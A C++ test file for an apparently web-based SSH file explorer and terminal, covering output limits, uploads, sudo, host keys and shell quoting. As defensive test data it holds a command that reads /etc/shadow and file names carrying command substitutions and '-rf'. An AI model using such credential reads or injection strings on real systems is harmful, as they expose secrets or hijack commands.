// this browser session alone to save as a file.
TEST_F(Views, TerminalOutputPastTheAnswersBoundCanBeSavedWhole) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  FakeRequest r(browser_, "POST");
  r.field("command", "head -c 12000000 /dev/zero | tr '\\0' a; echo; echo the end");
  const auto a = terminal_view(r);
  ASSERT_LE(a.body.size(), 1024u * 1024 + 64);
  const auto parsed = nlohmann::json::parse(a.body);
  const std::string output = parsed["output"].get<std::string>();
  EXPECT_EQ(output.rfind("[The first ", 0), 0u) << output.substr(0, 120);
  EXPECT_EQ(output.substr(output.size() - 8), "\nthe end");
  ASSERT_TRUE(parsed.contains("saved"));
  const std::string token = parsed["saved"].get<std::string>();

  FakeRequest save(browser_, "GET");
  save.query_value("saved", token);
  const auto whole = terminal_view(save);
  EXPECT_EQ(whole.status, 200);
  EXPECT_EQ(whole.body.size(), 12000000u + 1 + 7);
  EXPECT_EQ(whole.body.substr(whole.body.size() - 9), "a\nthe end");

  // Another browser session does not get it, nor does a made-up token.
  FakeBrowser other = browser_;
  other.session_key = "another-session";
  keys_.insert("another-session");
  register_connection("another-session", ACTIVE_CONNECTIONS.find(*browser_.session_key));
  FakeRequest theirs(other, "GET");
  theirs.query_value("saved", token);
  EXPECT_EQ(terminal_view(theirs).status, 404);
  FakeRequest made_up(browser_, "GET");
  made_up.query_value("saved", std::string(32, '0'));
  EXPECT_EQ(terminal_view(made_up).status, 404);
}

// The silence ends the command on the server too: nothing of it runs on.
TEST_F(Views, TerminalSilentCommandFailsAfterItsReadTimeOut) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  FakeRequest r(browser_, "POST");
  const std::string marker = "qm-silent-" + std::to_string(::getpid());
  r.field("command", "sleep 100; : " + marker);
  const auto started = std::chrono::steady_clock::now();
  const auto a = terminal_view(r);
  const auto waited = std::chrono::steady_clock::now() - started;
  const auto output = nlohmann::json::parse(a.body)["output"].get<std::string>();
  EXPECT_EQ(output.rfind("Error: ", 0), 0u) << output;
  EXPECT_GE(waited, std::chrono::seconds(14));
  const std::string pgrep = "pgrep -u " + user_ + " -f " + marker + " >/dev/null";
  for (int i = 0; i < 50 && std::system(pgrep.c_str()) == 0; ++i)
    std::this_thread::sleep_for(std::chrono::milliseconds(100));
  EXPECT_NE(std::system(pgrep.c_str()), 0) << "the silent command runs on";
}

TEST_F(Views, WrongSudoPasswordShowsSudosOwnMessage) {
  auto opened = log_in(user_, password_);
  ASSERT_TRUE(opened.ok()) << opened.error().text;
  keys_.insert("wrong-password-session");
  browser_.session_key = "wrong-password-session";
  register_connection(
      "wrong-password-session",
      std::make_shared<ActiveConnection>(opened.value(), "wrong", user_, "127.0.0.1", 22));
  FakeRequest r(browser_, "POST");
  r.field("command", "id -u; echo chmod");
  const auto out = nlohmann::json::parse(terminal_view(r).body)["output"].get<std::string>();
  EXPECT_EQ(out.find("chmod"), std::string::npos) << out;
  EXPECT_EQ(out.find("[sudo]"), std::string::npos) << out;
  EXPECT_FALSE(out.empty());
}

// The commands the program builds (delete, home folder, the editor's check
// that it may replace a file, the sudo copy of a download) mean the same under every login shell,
// for names that each shell reads its own way; the user's own command runs as the login shell runs
// it, with its errors in the output, by itself and through sudo.
TEST_F(Views, EveryLoginShellRunsTheProgramsCommandsAlike) {
  struct Shell {
    std::string name, user, password;
  };
  std::vector<Shell> shells = {{"bash", user_, password_}};
  std::istringstream words(env("QM_SHELL_ACCOUNTS"));
  for (std::string word; words >> word;) {
    const auto a = word.find(':'), b = word.find(':', a + 1);
    shells.push_back({word.substr(0, a), word.substr(a + 1, b - a - 1), word.substr(b + 1)});
  }
  EXPECT_EQ(shells.size(), 6u) << "an account for each of dash, zsh, fish, tcsh and csh";
  const std::vector<std::string> names = {
      "bs\\\\x",          "bs\\",      "it's", "say \"hi\"",
      "$HOME $(id) `id`", "new\nline", "-rf",  "100% {a,b} *? ~ !1 #",
  };
  // What each shell's own syntax sets x to 1 with.
  const std::map<std::string, std::string> set_x = {
      {"bash", "x=1"},     {"dash", "x=1"},       {"zsh", "x=1"},
      {"fish", "set x 1"}, {"tcsh", "set x = 1"}, {"csh", "set x = 1"},
  };
  for (const auto& shell : shells) {
    SCOPED_TRACE(shell.name + " (" + shell.user + ")");
    const auto account = test_support::find_account(shell.user);
    ASSERT_TRUE(account);
    const fs::path home = account->home;
    const fs::path dir = home / ("shells-" + std::to_string(getpid()));
    fs::remove_all(dir);
    fs::create_directory(dir);
    ASSERT_EQ(chown(dir.c_str(), account->uid, account->gid), 0);
    const auto make_owned_dir = [&](const fs::path& p) {
      fs::create_directories(p / "inner");
      for (const auto& q : {p, p / "inner"})
        ASSERT_EQ(chown(q.c_str(), account->uid, account->gid), 0);
    };
    // Names another shell might take a name for.
    const fs::path kept = dir / "bs\\x";
    make_owned_dir(kept);
    make_owned_dir(dir / "bs");
    fs::create_directory(dir / "root-only");
    make_owned_dir(dir / "edit");
    for (const auto& name : names) {
      make_owned_dir(dir / name);
      write_file(dir / "edit" / name, "old");
      ASSERT_EQ(chown((dir / "edit" / name).c_str(), account->uid, account->gid), 0);
      write_file(dir / "root-only" / name, "secret of " + name);
      ASSERT_EQ(chmod((dir / "root-only" / name).c_str(), 0600), 0);
    }
    ASSERT_EQ(chmod((dir / "root-only").c_str(), 0700), 0);

    auto opened = log_in(shell.user, shell.password);
    ASSERT_TRUE(opened.ok()) << opened.error().text;
    const std::string key = "shell-" + shell.name;
    keys_.insert(key);
    register_connection(key, std::make_shared<ActiveConnection>(opened.value(), shell.password,
                                                                shell.user, "127.0.0.1", 22));
    browser_.session_key = key;

    const auto listing = get(explorer_view, dir.string());
    EXPECT_EQ(listing.context.value("home_directory", ""), home.string()) << listing.context.dump();

    for (const auto& name : names) {
      SCOPED_TRACE("name " + name);
      const auto a = get(download_view, (dir / "root-only" / name).string());
      EXPECT_EQ(a.status, 200);
      EXPECT_EQ(a.body, "secret of " + name);

      // A file of the user's own is replaced whole: a new file takes its place.
      const fs::path edited = dir / "edit" / name;
      const auto inode = [&] {
        struct stat st {};
        return stat(edited.c_str(), &st) == 0 ? st.st_ino : 0;
      };
      const auto old_inode = inode();
      FakeRequest e(browser_, "POST");
      e.query_value("path", edited.string()).field("content", "new");
      (void)edit_view(e);
      EXPECT_EQ(file_text(edited), "new");
      EXPECT_NE(inode(), old_inode) << "written in place";

      FakeRequest r(browser_, "POST");
      r.field("path", (dir / name).string()).field("is_dir", "True");
      delete_view(r);
      for (int i = 0; i < 100 && fs::exists(dir / name); ++i) {
        std::this_thread::sleep_for(std::chrono::milliseconds(50));
      }
      EXPECT_FALSE(fs::exists(dir / name));
      EXPECT_TRUE(fs::exists(kept / "inner") && fs::exists(dir / "bs" / "inner"))
          << "a folder of another name went too";
    }

    const auto run = [&](const std::string& command) {
      FakeRequest r(browser_, "POST");
      r.field("command", command);
      return nlohmann::json::parse(terminal_view(r).body)["output"].get<std::string>();
    };
    const std::string own_syntax = set_x.at(shell.name) + "; echo $x";
    const std::vector<std::pair<std::string, std::string>> commands = {
        {"echo \"it's\" 'say \"hi\"' '$HOME' $HOME", "it's say \"hi\" $HOME " + home.string()},
        {own_syntax, "1"},
        {"pwd; ls -d /nonexistent-quillmere", ""},
        // Through sudo, as root.
        {own_syntax + " chown; id -u", "1 chown\n0"},
    };
    for (const auto& [command, want] : commands) {
      const std::string out = run(command);
      if (want.empty()) {
        EXPECT_EQ(out.rfind(home.string() + "\n", 0), 0u) << command << ": " << out;
        EXPECT_NE(out.find("No such file or directory"), std::string::npos)
            << command << ": " << out;
      } else {
        EXPECT_EQ(out, want) << command;
      }
    }
    unregister_connection(key);
    fs::remove_all(dir);
  }
  browser_.session_key.reset();
}

TEST_F(Views, ConnectReportsTimeOutAndChangedHostKey) {
  // A home whose known_hosts names another key for the server (below),
  // taken before any thread of the test starts.
  const fs::path home = scratch_ / "home";
  fs::create_directories(home / ".ssh");
  const std::string saved_home = env("HOME");
  ASSERT_TRUE(test_support::set_env_before_threads("HOME", home.c_str()))
      << test_support::thread_count() << " threads run already";

  // A listener that accepts and never speaks.
  const int quiet = socket(AF_INET, SOCK_STREAM, 0);
  ASSERT_GE(quiet, 0);
  sockaddr_in addr{};
  addr.sin_family = AF_INET;
  addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  ASSERT_EQ(bind(quiet, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
  ASSERT_EQ(listen(quiet, 8), 0);
  socklen_t len = sizeof addr;
  ASSERT_EQ(getsockname(quiet, reinterpret_cast<sockaddr*>(&addr), &len), 0);
  {
    FakeRequest r(browser_, "POST");
    r.field("host", "127.0.0.1")
        .field("port", std::to_string(ntohs(addr.sin_port)))
        .field("username", user_)
        .field("password", "x");
    EXPECT_EQ(connect_view(r, *profiles_).context.value("error", ""),
              "Connection timed out. Check the host and port.");
  }
  close(quiet);

  // A known_hosts line with another key for this host: refused, file unchanged.
  const std::string line =
      "[127.0.0.1]:" + port_ +
      " ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIGl0c19ub3RfdGhlX3NlcnZlcnNfa2V5X2F0X2FsbF8x\n";
  write_file(home / ".ssh" / "known_hosts", line);
  const auto a = connect(password_);
  EXPECT_TRUE(test_support::set_env_before_threads("HOME", saved_home.c_str()))
      << test_support::thread_count() << " threads outlive the connection";
  const std::string error = a.context.value("error", "");
  EXPECT_EQ(error.rfind("SSH error: ", 0), 0u) << error;
  EXPECT_NE(error.find("known"), std::string::npos) << error;
  EXPECT_EQ(file_text(home / ".ssh" / "known_hosts"), line);
  EXPECT_FALSE(browser_.session_key);
}

TEST_F(Views, ListingOfAnEmptyFolderCountsZero) {
  fs::create_directory(work_ / "empty");
  own(work_ / "empty");
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  ::testing::internal::CaptureStdout();
  const auto a = get(explorer_view, (work_ / "empty").string());
  EXPECT_EQ(::testing::internal::GetCapturedStdout(), "TOTAL ENTRIES: 0\n");
  EXPECT_TRUE(listed_entries(a.context).empty());
  EXPECT_EQ(a.context["parent_path"], work_.string());
  const fs::path empty = work_ / "empty";
  const auto depth = static_cast<std::size_t>(std::distance(empty.begin(), empty.end()));
  EXPECT_EQ(a.context["breadcrumb"].size(), depth);  // the root step, then one per folder
}

std::uint64_t peak_memory_kib() {
  std::ifstream status("/proc/self/status");
  std::string key;
  while (status >> key) {
    std::uint64_t value;
    if (key == "VmHWM:" && status >> value) return value;
  }
  return 0;
}

TEST_F(Views, LargeUploadArrivesWholeWithFlatMemory) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
#if defined(__SANITIZE_THREAD__) || defined(__SANITIZE_ADDRESS__)
  // Sanitized builds handle every byte many times slower; 256 MiB is still
  // twice the growth bound below, so a buffered upload still fails it.
  constexpr std::uint64_t SIZE = 1ull << 28;
#else
  constexpr std::uint64_t SIZE = 1ull << 30;
#endif
  const auto fill = [](std::uint64_t offset, std::string& piece) {
    for (std::size_t i = 0; i < piece.size(); ++i) {
      const std::uint64_t at = offset + i;
      piece[i] = static_cast<char>((at * 2654435761u) >> 13);
    }
  };
  const std::uint64_t before = peak_memory_kib();
  FakeRequest r(browser_, "POST");
  r.field("current_path", work_.string())
      .field("answer", "json")
      .generated_file("file", "big.bin", SIZE, fill);
  EXPECT_EQ(upload_view(r).body, R"({"placed":true})");
  const std::uint64_t growth_mib = (peak_memory_kib() - before) / 1024;
  RecordProperty("peak_memory_growth_mib", std::to_string(growth_mib));
  EXPECT_LT(growth_mib, 128u) << "the upload must stream, not buffer";

  ASSERT_EQ(fs::file_size(work_ / "big.bin"), SIZE);
  std::ifstream in(work_ / "big.bin", std::ios::binary);
  std::string got(1 << 20, '\0'), want(1 << 20, '\0');
  for (std::uint64_t offset = 0; offset < SIZE; offset += got.size()) {
    in.read(got.data(), static_cast<std::streamsize>(got.size()));
    fill(offset, want);
    ASSERT_EQ(got, want) << "at offset " << offset;
  }
}

// The processes (of any account) holding open a file in `folder` whose
// name starts with `prefix`: the server's file sessions writing it.
std::set<pid_t> writers_of(const fs::path& folder, const std::string& prefix) {
  std::set<pid_t> found;
  std::error_code ec;
  for (auto p = fs::directory_iterator("/proc", ec); !ec && p != fs::directory_iterator();
       p.increment(ec)) {
    const std::string pid = p->path().filename();
    if (pid.find_first_not_of("0123456789") != std::string::npos) continue;
    std::error_code fd_ec;
    for (auto fd = fs::directory_iterator(p->path() / "fd", fd_ec);
         !fd_ec && fd != fs::directory_iterator(); fd.increment(fd_ec)) {
      std::error_code link_ec;
      const fs::path target = fs::read_symlink(fd->path(), link_ec);
      if (!link_ec && target.parent_path() == folder &&
          target.filename().string().rfind(prefix, 0) == 0) {
        found.insert(std::stoi(pid));
        break;
      }
    }
  }
  return found;
}

// A large upload is written through several file sessions at once, never
// more than its share of the server's sessions, while the page's own
// requests are answered; the file arrives byte for byte.
TEST_F(Views, LargeUploadSpreadsOverSessionsWhileThePageIsServed) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  // The session's own and at most three lanes (ssh::detail::MAX_LANES).
  constexpr std::size_t MOST_WRITERS = 4;
  constexpr std::uint64_t SIZE = 96ull << 20;
  constexpr std::uint64_t HOLD_AT = 64ull << 20;  // well past where lanes start
  const std::string name = "lanes-" + std::to_string(getpid()) + ".bin";
  const auto fill = [](std::uint64_t offset, std::string& piece) {
    for (std::size_t i = 0; i < piece.size(); ++i) {
      const std::uint64_t at = offset + i;
      piece[i] = static_cast<char>((at * 2654435761u) >> 11);
    }
  };
  std::promise<void> held, go_on;
  auto go_on_future = go_on.get_future().share();
  bool holding = false;
  FakeRequest r(browser_, "POST");
  r.field("current_path", work_.string())
      .generated_file("file", name, SIZE, [&](std::uint64_t offset, std::string& piece) {
        if (offset >= HOLD_AT && !holding) {
          holding = true;
          held.set_value();
          go_on_future.wait();
        }
        fill(offset, piece);
      });
  auto upload = std::async(std::launch::async, [&] { return upload_view(r); });
  ASSERT_EQ(held.get_future().wait_for(std::chrono::seconds(120)), std::future_status::ready);

  // Mid-upload, with the body held: the file has several writers, within
  // the bound, and listings and commands of the same session answer.
  const auto writers = writers_of("/tmp", name + ".quillmere-");
  EXPECT_GE(writers.size(), 2u) << "the upload used one file session only";
  EXPECT_LE(writers.size(), MOST_WRITERS);
  std::vector<std::future<bool>> page;
  for (int i = 0; i < 4; ++i) {
    page.push_back(std::async(std::launch::async, [&] {
      const auto a = get(explorer_view, work_.string());
      return a.status == 200 && !a.context.contains("error");
    }));
    page.push_back(std::async(std::launch::async, [&] {
      FakeRequest c(browser_, "POST");
      c.field("command", "echo served");
      const auto a = terminal_view(c);
      return a.status == 200 && a.body.find("served") != std::string::npos;
    }));
  }
  for (auto& answered : page) {
    ASSERT_EQ(answered.wait_for(std::chrono::seconds(60)), std::future_status::ready)
        << "a page request waited";
    EXPECT_TRUE(answered.get());
  }
  go_on.set_value();
  ASSERT_EQ(upload.wait_for(std::chrono::seconds(300)), std::future_status::ready);
  EXPECT_EQ(location(upload.get()), listing_url(work_.string()));

  ASSERT_EQ(fs::file_size(work_ / name), SIZE);
  std::ifstream in(work_ / name, std::ios::binary);
  std::string got(1 << 20, '\0'), want(1 << 20, '\0');
  for (std::uint64_t offset = 0; offset < SIZE; offset += got.size()) {
    in.read(got.data(), static_cast<std::streamsize>(got.size()));
    fill(offset, want);
    ASSERT_EQ(got, want) << "at offset " << offset;
  }
}

// Files whose stat says little or nothing about what a read gives: the
// read itself stops past the limit, and memory stays flat.
TEST_F(Views, FilesLargerThanTheirStatAreRefusedAtTheLimit) {
  fs::create_symlink("/dev/zero", work_ / "zero-link");
  // Not searchable by the user: the sudo copy is what is read.
  fs::create_directory(work_ / "root-dir");
  ASSERT_EQ(chmod((work_ / "root-dir").c_str(), 0700), 0);
  // A name of its own: staging files of tests running alongside share /tmp.
  const std::string big = "oversize-" + std::to_string(getpid()) + ".bin";
  write_file(work_ / "root-dir" / big, std::string(MAX_FILE_SIZE + 1, 'z'));
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const std::vector<std::string> names = {big};
  const auto before = staging_files(names);
  const std::uint64_t memory_before = peak_memory_kib();

  for (const std::string& path : {std::string("/dev/zero"), (work_ / "zero-link").string()}) {
    auto a = get(download_view, path);
    EXPECT_EQ(a.status, 400) << path;
    EXPECT_EQ(a.body, "File too large to download.") << path;
    EXPECT_EQ(get(edit_view, path).context,
              nlohmann::json({{"error", "File too large to edit safely."}}))
        << path;
  }
  // /proc files report a size of 0 and still read whole.
  auto proc = get(download_view, "/proc/self/status");
  EXPECT_EQ(proc.status, 200);
  EXPECT_NE(proc.body.find("Name:"), std::string::npos);

  auto a = get(download_view, (work_ / "root-dir" / big).string());
  EXPECT_EQ(a.status, 400) << a.body;
  EXPECT_EQ(a.body, "File too large to download.");
  EXPECT_EQ(staging_files(names), before);
  const std::uint64_t growth_mib = (peak_memory_kib() - memory_before) / 1024;
  RecordProperty("peak_memory_growth_mib", std::to_string(growth_mib));
  EXPECT_LT(growth_mib, 64u);
}

// `yes` never ends: the terminal keeps 16 MiB of it, says so, and the
// channel is closed.
TEST_F(Views, EndlessCommandOutputIsCutAtItsBound) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const std::uint64_t memory_before = peak_memory_kib();
  FakeRequest r(browser_, "POST");
  r.field("command", "yes");
  const auto a = terminal_view(r);
  const std::uint64_t growth_mib = (peak_memory_kib() - memory_before) / 1024;
  RecordProperty("peak_memory_growth_mib", std::to_string(growth_mib));
  const auto parsed = nlohmann::json::parse(a.body);
  const std::string_view output = parsed["output"].get_ref<const std::string&>();
  const std::string_view last_line = "[output cut at 16 MiB]";
  ASSERT_GT(output.size(), last_line.size());
  EXPECT_EQ(output.substr(output.size() - last_line.size()), last_line);
  // The page gets the last part of it; the whole, 16 MiB of "y\n" (every
  // line kept but a cut one) and the notice, is kept to be saved.
  EXPECT_LE(a.body.size(), 1024u * 1024 + 64);
  EXPECT_EQ(output.rfind("[The first ", 0), 0u);
  FakeRequest save(browser_, "GET");
  save.query_value("saved", parsed["saved"].get<std::string>());
  const auto whole = terminal_view(save);
  const std::string_view kept =
      std::string_view(whole.body).substr(0, whole.body.size() - last_line.size() - 1);
  EXPECT_GE(kept.size(), 16u * 1024 * 1024 - 2);
  EXPECT_LE(kept.size(), 16u * 1024 * 1024);
  EXPECT_EQ(kept.substr(0, 6), "y\ny\ny\n");
  // The output, the assembled text and the answer, with room to spare
  // (TSan's shadow memory adds about three times what the program touches).
#if defined(__SANITIZE_THREAD__)
  constexpr std::uint64_t SHADOW = 4;
#elif defined(__has_feature)
#if __has_feature(thread_sanitizer)
  constexpr std::uint64_t SHADOW = 4;
#else
  constexpr std::uint64_t SHADOW = 1;
#endif
#else
  constexpr std::uint64_t SHADOW = 1;
#endif
  EXPECT_LT(growth_mib, 128u * SHADOW);
}

// The page's script asks for the outcome: a file that cannot be moved into
// place is reported as such, with where its complete copy stays.
TEST_F(Views, AnUploadThatCannotBePlacedSaysWhyAndWhereItStays) {
  if (env("QM_PLAIN_USER").empty()) GTEST_SKIP() << "needs the account without sudo";
  user_ = env("QM_PLAIN_USER");
  password_ = env("QM_PLAIN_PASSWORD");
  const auto account = test_support::find_account(user_);
  ASSERT_TRUE(account);
  uid_ = account->uid;
  gid_ = account->gid;
  own(work_);
  make_file("unplaced.txt", "original");
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const auto before = staging_files({"unplaced.txt"});
  FakeRequest r(browser_, "POST");
  r.field("current_path", work_.string())
      .field("answer", "json")
      .file("file", "unplaced.txt", "new bytes");
  const auto a = upload_view(r);
  ASSERT_EQ(a.status, 200);
  const std::string error = nlohmann::json::parse(a.body).value("error", "");
  const std::string target = (work_ / "unplaced.txt").string();
  EXPECT_EQ(error.rfind("Cannot move the upload to " + target + " (Cannot rename ", 0), 0u)
      << error;
  const std::string stays = "; the complete file stays at /tmp/unplaced.txt.quillmere-";
  const auto at = error.find(stays);
  ASSERT_NE(at, std::string::npos) << error;
  const fs::path kept =
      error.substr(at + stays.size() - std::string("/tmp/unplaced.txt.quillmere-").size());
  EXPECT_EQ(file_text(kept), "new bytes");
  EXPECT_EQ(staging_files({"unplaced.txt"}).size(), before.size() + 1);
  fs::remove(kept);
  EXPECT_EQ(file_text(work_ / "unplaced.txt"), "original");
}

TEST_F(Views, UploadAsUserWithoutSudoLeavesTheTargetAlone) {
  if (env("QM_PLAIN_USER").empty()) GTEST_SKIP() << "needs the account without sudo";
  user_ = env("QM_PLAIN_USER");
  password_ = env("QM_PLAIN_PASSWORD");
  const auto account = test_support::find_account(user_);
  ASSERT_TRUE(account);
  uid_ = account->uid;
  gid_ = account->gid;
  own(work_);
  make_file("taken.txt", "original");
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const std::vector<std::string> names = {"taken.txt"};
  const auto before = staging_files(names);
  FakeRequest r(browser_, "POST");
  r.field("current_path", work_.string()).file("file", "taken.txt", "new bytes");
  EXPECT_EQ(location(upload_view(r)), listing_url(work_.string()));
  EXPECT_EQ(file_text(work_ / "taken.txt"), "original");
  const auto after = staging_files(names);
  ASSERT_EQ(after.size(), before.size() + 1) << "the staging file stays in /tmp";
  for (const auto& n : after) {
    if (!before.count(n)) {
      EXPECT_EQ(file_text(fs::path("/tmp") / n), "new bytes");
      fs::remove(fs::path("/tmp") / n);
    }
  }

  FakeRequest t(browser_, "POST");
  t.field("command", "cat /etc/shadow; echo chmod");
  const auto out = nlohmann::json::parse(terminal_view(t).body)["output"].get<std::string>();
  // sudo's refusal continues its prompt's line, which is dropped whole.
  EXPECT_EQ(out, "(no output)");
}

// Each command marks its start and waits, bounded, for the test's release;
// it answers how many had started by then. All 8 must be running at once,
// and a listing on the same session answers while they still wait: the
// server (OpenSSH's default MaxSessions 10) has room for them and the
// listing, and a spare file session kept ready gives its place up.
TEST_F(Views, CommandsOfOneSessionRunSideBySide) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const fs::path gate = work_ / "gate";
  fs::create_directory(gate);
  own(gate);
  const std::string g = gate.string();
  const auto started_count = [&] {
    std::size_t n = 0;
    for (const auto& e : fs::directory_iterator(gate))
      if (e.path().filename().string().rfind("started-", 0) == 0) ++n;
    return n;
  };
  std::vector<std::thread> threads;
  std::vector<std::string> outputs(8);
  std::atomic<int> answered{0};
  for (std::size_t i = 0; i < outputs.size(); ++i) {
    threads.emplace_back([&, i] {
      FakeBrowser same = browser_;
      FakeRequest r(same, "POST");
      r.field("command", "touch " + g + "/started-" + std::to_string(i) + "; n=0; until [ -e " + g +
                             "/released ] || [ $n -ge 100 ]; " +
                             "do sleep 0.1; n=$((n+1)); done; ls " + g + " | grep -c started");
      outputs[i] = nlohmann::json::parse(terminal_view(r).body)["output"].get<std::string>();
      ++answered;
    });
  }
  for (int i = 0; i < 600 && started_count() < outputs.size(); ++i)
    std::this_thread::sleep_for(std::chrono::milliseconds(50));
  const bool all_started = started_count() == outputs.size();
  EXPECT_TRUE(all_started) << "the commands did not run side by side";
  if (all_started) {
    FakeBrowser same = browser_;
    FakeRequest l(same, "GET");
    l.query_value("path", work_.string());
    EXPECT_FALSE(explorer_view(l).context.contains("error"));
    EXPECT_EQ(answered.load(), 0) << "the listing waited for the commands";
  }
  std::ofstream(gate / "released").flush();
  for (auto& t : threads) t.join();
  for (const auto& o : outputs) EXPECT_EQ(o, "8");
}

TEST_F(Views, ConnectPageListsProfilesInTheFilesOrder) {
  for (const char* name : {"zeta", "alpha", "mid"}) {
    ASSERT_TRUE(profiles_->save_profile(name, "h-" + std::string(name), 22, "u", "p").ok());
  }
  FakeRequest r(browser_, "GET");
  auto a = connect_view(r, *profiles_);
  std::vector<std::string> names, hosts;
  for (const auto& row : a.context["profiles"]) {
    names.push_back(row.value("name", ""));
    hosts.push_back(row.value("host", ""));
  }
  EXPECT_EQ(names, (std::vector<std::string>{"zeta", "alpha", "mid"}));
  EXPECT_EQ(hosts, (std::vector<std::string>{"h-zeta", "h-alpha", "h-mid"}));
}

TEST_F(Views, DamagedProfileFileFailsTheConnectPageButNotDisconnect) {
  const fs::path file = scratch_ / "quillmere" / "profiles.json";
  fs::create_directories(file.parent_path());
  write_file(file, "{ not json");
  for (const char* method : {"GET", "POST"}) {
    FakeRequest r(browser_, method);
    r.field("action", "delete_profile").field("profile_name", "x");
    const auto a = connect_view(r, *profiles_);
    EXPECT_EQ(a.status, 500) << method;
    EXPECT_NE(a.body.find(file.string()), std::string::npos)
        << "names the damaged file: " << a.body;
  }
  EXPECT_EQ(file_text(file), "{ not json");
  FakeRequest d(browser_, "GET");
  EXPECT_EQ(location(disconnect_view(d)), "/");
}

}  // namespace
}  // namespace quillmere::explorer
